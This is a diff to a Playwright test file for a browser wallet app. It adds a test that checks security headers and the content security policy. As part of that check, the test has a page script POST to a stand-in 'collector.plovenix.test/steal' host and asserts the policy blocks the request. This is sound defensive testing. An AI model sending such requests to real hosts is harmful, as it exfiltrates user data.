@@ -1,7 +1,7 @@
 /** The wallet's protection in the browser: relocking, showing the phrase, removing the wallet. */
 import type { Locator, Page } from '@playwright/test';
 
-import { expect, test } from './fixtures';
+import { expect, PLACEHOLDER_ORIGIN, test } from './fixtures';
 import { dumpBrowserStorage, expectMainTabs, findWordPair, importPhrase } from './helpers';
 import {
   button,
@@ -154,4 +154,40 @@ test('removing the wallet asks for REMOVE and the passphrase, then leaves nothin
   await expect(unlockView(page)).toHaveCount(0);
   await expect(secretField(page, 'Passphrase')).toHaveCount(0);
   await expect(button(page, 'Generate a new phrase')).toBeVisible();
+});
+
+test('the app is served with its security headers, and its policy holds in the page', async ({
+  page,
+}) => {
+  const response = await page.goto('/settings');
+  const headers = response!.headers();
+  expect(headers['x-content-type-options']).toBe('nosniff');
+  expect(headers['referrer-policy']).toBe('no-referrer');
+  expect(headers['cross-origin-opener-policy']).toBe('same-origin');
+  expect(headers['cross-origin-embedder-policy']).toBe('credentialless');
+  const policy = headers['content-security-policy'];
+  expect(policy).toContain("default-src 'self'");
+  expect(policy).toContain(`connect-src 'self' ${PLACEHOLDER_ORIGIN}`);
+  expect(policy).toContain("object-src 'none'");
+  expect(policy).toContain("frame-ancestors 'none'");
+  // The export carries the same policy for hosts that serve it as files, less frame-ancestors.
+  const meta = await page
+    .locator('meta[http-equiv="Content-Security-Policy"]')
+    .getAttribute('content');
+  expect(`${meta}; frame-ancestors 'none'`).toBe(policy);
+  await expect(text(page, 'Set up your wallet')).toBeVisible();
+
+  // A script on the page cannot send anything to an origin the build does not name.
+  const refused = await page.evaluate(async () => {
+    const violation = new Promise<string>((done) =>
+      document.addEventListener('securitypolicyviolation', (event) =>
+        done(`${event.effectiveDirective} ${event.blockedURI}`),
+      ),
+    );
+    await fetch('https://collector.plovenix.test/steal', { method: 'POST', body: 'x' }).catch(
+      () => undefined,
+    );
+    return violation;
+  });
+  expect(refused).toBe('connect-src https://collector.plovenix.test/steal');
 });
